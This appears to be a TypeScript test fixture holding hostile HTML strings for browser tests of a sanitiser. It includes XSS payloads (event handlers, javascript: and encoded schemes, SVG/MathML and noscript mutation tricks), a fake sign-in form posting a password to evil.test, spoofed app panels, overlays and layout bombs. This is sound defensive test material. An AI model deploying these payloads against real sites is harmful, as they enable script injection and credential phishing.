/**
 * Hostile server texts, grouped by technique. Each one tries to run script (it would set
 * `window.__qelPwned` or call `alert`), to take the member off the app's page, to dress up as the
 * app or lie over it, or to widen the screen. The browser tests put them in every place the app
 * shows server text.
 */

const EVIL = 'https://evil.test/';
/**
 * The payload stands in attributes with double quotes, with single quotes and with no quotes at
 * all (`onerror=${RUN}>`), so it must hold no quote, space or angle bracket: one of those would
 * end the attribute early and the text would no longer run anything if let through. `top` is the
 * outermost window, so the mark lands in the same place from the app's page and from a frame of
 * the same origin inside it. The `srcdoc` text spells out its own variant with `parent`.
 */
const RUN = 'top.__qelPwned=1';
/**
 * One unbroken run of 20,000 letters with no place for a line to wrap, so it widens its container
 * unless the styles allow a break inside a word. It is used twice under 'layout bombs', bare and
 * inside `<b>`, to cover text with and without an element around it.
 */
const WORD = 'W'.repeat(20_000);

export interface HostileGroup {
  technique: string;
  texts: string[];
  /** Each text is shown on its own where texts share a place: it is costly, or swallows the rest. */
  alone?: boolean;
}

/**
 * The broken markup is deliberate: closing a tag, moving a quote or tidying the nesting changes
 * what the parser builds and so what is tested. In the `<noscript>` text, a parser with scripting
 * off sees a harmless `title`, while one with scripting on ends the element at the `</noscript>`
 * inside that title and creates the image. Ids and class names such as `alert-panel` have to stay
 * equal to the app's own, or the texts stop colliding with them. The repeats set the width:
 * `'x&nbsp;'.repeat(2000)` gives 4,000 characters without a place to break.
 */
export const HOSTILE_GROUPS: HostileGroup[] = [
  {
    technique: 'script and handlers',
    texts: [
      `<script>${RUN}</script>Plain`,
      `<img src="x" onerror="${RUN}">`,
      `<svg onload="${RUN}"></svg>`,
      `<details open ontoggle="${RUN}"><summary>More</summary>x</details>`,
      `<video><source onerror="${RUN}"></video>`,
      `<body onload="${RUN}">Body`,
      `<img src="x" onerror="alert(1)">`,
    ],
  },
  {
    technique: 'scheme tricks',
    texts: [
      `<a href="javascript:${RUN}">Tap</a>`,
      `<a href="JaVaScRiPt:${RUN}">Tap</a>`,
      `<a href="java&#x09;script:${RUN}">Tap</a>`,
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">Tap</a>`,
      `<a href="  javascript:${RUN}">Tap</a>`,
      `<a href="javascript&colon;${RUN}">Tap</a>`,
      `<a href="vbscript:msgbox(1)">Tap</a>`,
      `<a href="//evil.test/">Protocol-relative</a>`,
    ],
  },
  {
    technique: 'data: and encoded schemes',
    texts: [
      `<a href="data:text/html,<script>${RUN}</script>">Tap</a>`,
      `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Tap</a>`,
      `<a href="&#x64;ata:text/html,x">Tap</a>`,
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
      `<a href="%6A%61vascript:${RUN}">Tap</a>`,
    ],
  },
  {
    technique: 'links that leave the app',
    texts: [
      `<a href="${EVIL}">Plain link</a>`,
      `<a href="${EVIL}" target="_self">Self link</a>`,
      `<a href="${EVIL}" target="_top">Top link</a>`,
      `<svg width="200" height="40"><a href="${EVIL}"><text x="0" y="20">SVG link</text></a></svg>`,
      `<svg width="200" height="40"><a xlink:href="${EVIL}"><text x="0" y="20">xlink</text></a></svg>`,
      `<img src="/favicon.svg" width="60" height="60" usemap="#m" alt="map"><map name="m"><area shape="rect" coords="0,0,60,60" href="${EVIL}" alt="Area"></map>`,
      `<a href="#top">Fragment</a>`,
      `<math href="${EVIL}"><mi>x</mi></math>`,
    ],
  },
  {
    technique: 'SVG and MathML namespaces',
    texts: [
      `<svg><a href="javascript:${RUN}"><text y="20">x</text></a></svg>`,
      `<svg><animate attributeName="href" values="javascript:${RUN}"/><a><text y="20">x</text></a></svg>`,
      `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
      `<svg><foreignObject><img src="x" onerror="${RUN}"></foreignObject></svg>`,
      `<svg><style><img src="x" onerror="${RUN}"></style></svg>`,
      `<math><mtext><table><mglyph><style><img src="x" onerror="${RUN}">`,
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${RUN}'>"></style></h1>`,
      `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
      `<math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
    ],
  },
  {
    technique: 'mutation through noscript, template and style',
    texts: [
      `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
      `<template><img src="x" onerror="${RUN}"></template>Shown`,
      `<style><img src="x" onerror="${RUN}"></style>`,
      `<xmp><img src="x" onerror="${RUN}"></xmp>`,
      `<title><img src="x" onerror="${RUN}"></title>`,
      `<textarea><img src="x" onerror="${RUN}"></textarea>`,
      `<select><template><img src="x" onerror="${RUN}"></template></select>`,
    ],
  },
  {
    technique: 'nested forms',
    texts: [
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
      `<form action="${EVIL}"><input name="password" placeholder="Password"><button>Sign in</button></form>`,
      `<form id="f"></form><button form="f" formaction="javascript:${RUN}">Go</button>`,
      `<isindex action="javascript:${RUN}" type="image">`,
    ],
  },
  {
    technique: 'srcdoc and embedded documents',
    texts: [
      `<iframe srcdoc="&lt;script&gt;parent.__qelPwned=1&lt;/script&gt;"></iframe>`,
      `<object data="data:text/html,<script>${RUN}</script>"></object>`,
      `<embed src="data:text/html,<script>${RUN}</script>">`,
      `<iframe src="${EVIL}"></iframe>`,
    ],
  },
  {
    technique: 'meta refresh and base',
    texts: [
      `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
      `<base href="${EVIL}"><a href="relative">Relative</a>`,
      `<base target="_top">`,
      `<link rel="stylesheet" href="${EVIL}x.css">`,
    ],
  },
  {
    technique: 'app class names and ids',
    texts: [
      `<div class="panel panel-full"><p>Session expired, sign in again</p><a href="${EVIL}">Sign in</a></div>`,
      `<div class="top-bar">Fake bar</div>`,
      `<div class="side-menu">Fake menu</div>`,
      `<nav class="bottom-nav">Fake nav</nav>`,
      `<p id="top-bar-title">Fake title</p>`,
      `<div id="alert-panel">Fake alert</div>`,
      `<label for="top-bar-menu">Opens the menu</label>`,
      `<i class="fas fa-star fa-stack-1x panel-full">Glyph</i>`,
    ],
  },
  {
    technique: 'dialog and popover',
    texts: [
      `<dialog open><p>Session expired, sign in again</p><a href="${EVIL}">Sign in</a></dialog>`,
      `<div popover id="p">Popover</div>`,
      `<div popover="manual" class="panel">Manual</div>`,
      `<button popovertarget="side-menu">Open</button>`,
      `<p autofocus tabindex="1" accesskey="s">Steals focus</p>`,
    ],
  },
  {
    technique: 'overlays without class names',
    texts: [
      `<svg width="1" height="1" overflow="visible"><rect x="-5000" y="-5000" width="20000" height="20000" fill="#fff"/></svg>`,
      `<div style="position:fixed;inset:0;background:#fff;z-index:99999">Cover</div>`,
      `<svg width="10" height="10" style="overflow:visible"><text x="-200" y="-400" font-size="800">X</text></svg>`,
    ],
  },
  {
    technique: 'layout bombs',
    texts: [
      `<svg></svg>`,
      `<svg width="3000" height="40"><rect width="3000" height="40" fill="#ccc"/></svg>`,
      `<math><mrow>${'<mi>x</mi><mo>+</mo>'.repeat(300)}</mrow></math>`,
      `<math display="block"><mrow>${'<mi>y</mi><mo>+</mo>'.repeat(300)}</mrow></math>`,
      `<img src="/favicon.svg" width="4000" height="20" alt="wide">`,
      `<video width="3000" height="20"></video>`,
      `<table><tr>${'<td>cell&nbsp;with&nbsp;long&nbsp;text</td>'.repeat(40)}</tr></table>`,
      WORD,
      `<b>${WORD}</b>`,
      `<pre>${'wide '.repeat(400)}</pre>`,
      `<nobr>${'no break '.repeat(400)}</nobr>`,
      `<p>${'x&nbsp;'.repeat(2000)}</p>`,
    ],
  },
];

/**
 * The groups' texts in one flat list, in the order written above, for tests that try them one by
 * one. The first group has seven texts, so indexes 0 to 6 are its own and index 7 is the first of
 * the scheme tricks. The list is built when the module loads; a text added to a group in the
 * source needs no second entry here.
 */
export const HOSTILE_TEXTS: string[] = HOSTILE_GROUPS.flatMap((group) => group.texts);

/** One text per technique: the group's texts one after another. */
export const GROUP_TEXTS: string[] = HOSTILE_GROUPS.map((group) => group.texts.join('<hr>'));

/** The flag that the payloads aimed at the browser set, should their script run. */
export const RAN_FLAG = '__qelRan';
const RAN_HERE = `window.${RAN_FLAG}=1`;

/**
 * Handler attributes the prototypes may not list: obsolete ones (marquee's), newer ones, SVG
 * animation's, and names other engines use.
 */
export const EXOTIC_HANDLERS = [
  'onstart',
  'onfinish',
  'onbounce',
  'onvisibilitychange',
  'onbeforematch',
  'oncontentvisibilityautostatechange',
  'onscrollend',
  'onbeforetoggle',
  'onpagereveal',
  'onpageswap',
  'onbegin',
  'onend',
  'onrepeat',
  'onzoom',
  'onsearch',
  'onfocusin',
  'onfocusout',
  'onactivate',
  'onreadystatechange',
  'onselectionchange',
  'onpointerrawupdate',
  'onfullscreenchange',
  'onwebkitanimationend',
  'onwebkittransitionend',
  'onmozfullscreenchange',
  'oncommand',
  'onprerenderingchange',
  'onfreeze',
  'onresume',
  'ondomcontentloaded',
];

/**
 * Every handler name the browser it runs in knows: the `on…` properties of its element, document
 * and window prototypes. It uses nothing but the page's globals, so it can run inside a page.
 */
export function handlerNamesHere(): string[] {
  const names = new Set<string>();
  const scope = globalThis as unknown as Record<string, unknown>;
  const owners = Object.getOwnPropertyNames(scope).filter((name) =>
    /^(Window|Document|HTMLDocument|Element|\w*Element)$/.test(name),
  );
  for (const owner of owners) {
    const made = scope[owner];
    if (typeof made !== 'function') continue;
    for (let proto: unknown = made.prototype; proto; proto = Object.getPrototypeOf(proto)) {
      for (const name of Object.getOwnPropertyNames(proto)) {
        if (/^on[a-z]+$/.test(name)) names.add(name);
      }
    }
  }
  return [...names].sort();
}

/** The elements a handler is tried on, by name: common ones, then obsolete ones. */
const HANDLER_HOSTS: Record<string, (attribute: string) => string> = {
  b: (attribute) => `<b ${attribute}>Bold</b>`,
  a: (attribute) => `<a ${attribute}>Anchor</a>`,
  img: (attribute) => `<img src="x" alt="Picture" ${attribute}>`,
  div: (attribute) => `<div tabindex="0" ${attribute}>Block</div>`,
  svg: (attribute) => `<svg width="8" height="8" ${attribute}><rect width="8" height="8"/></svg>`,
  marquee: (attribute) => `<marquee ${attribute}>Marquee</marquee>`,
  blink: (attribute) => `<blink ${attribute}>Blink</blink>`,
  isindex: (attribute) => `<isindex ${attribute}>`,
};

export const HANDLER_ELEMENTS = Object.keys(HANDLER_HOSTS);

/** The handler `name` on an `element` of HANDLER_ELEMENTS, set to run the payload. */
export function handlerText(name: string, element: string): string {
  const host = HANDLER_HOSTS[element];
  if (!host) throw new Error(`no handler host ${element}`);
  return host(`${name}="${RAN_HERE}"`);
}

/** The handler `name` on each element of HANDLER_ELEMENTS. */
export function handlerTexts(name: string): string[] {
  return HANDLER_ELEMENTS.map((element) => handlerText(name, element));
}

const DEEP = 1000;
const IMG_RAN = `<img src="x" onerror="${RAN_HERE}">`;
/** A megabyte of words. */
const MEGABYTE = 'words '.repeat(1_000_000 / 6);

/**
 * Texts aimed at the browser rather than at a sanitiser: nesting deep enough to reach the parser's
 * limits, very long texts, and comments and CDATA sections that the parser reads otherwise than
 * they look: what follows an early end is live markup, and one left open swallows what follows.
 */
export const BROWSER_GROUPS: HostileGroup[] = [
  {
    technique: 'deep nesting',
    alone: true,
    texts: [
      `<svg>${'<g>'.repeat(DEEP)}<foreignObject>${IMG_RAN}</foreignObject>${'</g>'.repeat(DEEP)}</svg>Deep SVG`,
      `${'<svg>'.repeat(DEEP)}<script>${RAN_HERE}</script>${'</svg>'.repeat(DEEP)}Nested SVG`,
      `<math>${'<mrow>'.repeat(DEEP)}<mtext>${IMG_RAN}</mtext>${'</mrow>'.repeat(DEEP)}</math>Deep MathML`,
      `${'<math><mtext>'.repeat(DEEP)}${IMG_RAN}${'</mtext></math>'.repeat(DEEP)}Nested MathML`,
      `${'<svg><foreignObject><math><mtext>'.repeat(DEEP / 4)}${IMG_RAN}Namespaces`,
      `${'<div>'.repeat(10_000)}${IMG_RAN}Deep divs${'</div>'.repeat(10_000)}`,
      `${'<div>'.repeat(10_000)}Unclosed divs`,
    ],
  },
  {
    technique: 'long texts',
    alone: true,
    texts: [
      `${MEGABYTE}Megabyte`,
      `<p>${MEGABYTE}</p>${IMG_RAN}Megabyte paragraph`,
      `&lt;img src=x onerror=${RAN_HERE}&gt;${'&amp;&#60;&#x3e;&eacute;&nbsp;'.repeat(20_000)}Entities`,
    ],
  },
  {
    technique: 'malformed comments and CDATA',
    texts: [
      `<!-->${IMG_RAN}After`,
      `<!--->${IMG_RAN}After`,
      `<!-- -- -->${IMG_RAN}After`,
      `<!-- --!>${IMG_RAN}After -->`,
      `<!--!>${IMG_RAN}After`,
      `<![CDATA[${IMG_RAN}]]>After`,
      `<svg><![CDATA[${IMG_RAN}]]></svg>After`,
      `<svg><![CDATA[</svg>${IMG_RAN}]]></svg>After`,
      `<math><mtext><![CDATA[</mtext></math>${IMG_RAN}]]></mtext></math>After`,
      `<?xml version="1.0"?>${IMG_RAN}After`,
      `<?xml-stylesheet href="javascript:${RAN_HERE}"?>After`,
      `<svg><?xml version="1.0"?><image href="x" onerror="${RAN_HERE}"/></svg>After`,
      `</ bogus>${IMG_RAN}After`,
      `<! bogus>${IMG_RAN}After`,
      `<noscript><!--</noscript>${IMG_RAN}-->After`,
      `<a title="<!--">Link</a>${IMG_RAN}-->After`,
    ],
  },
  {
    technique: 'comments and sections left open',
    alone: true,
    texts: [
      `Before<!-- unclosed ${IMG_RAN}`,
      `Before<!--`,
      `Before<svg><![CDATA[ unclosed ${IMG_RAN}`,
      `Before<![CDATA[ unclosed ${IMG_RAN}`,
    ],
  },
];

export const BROWSER_TEXTS: string[] = BROWSER_GROUPS.flatMap((group) => group.texts);
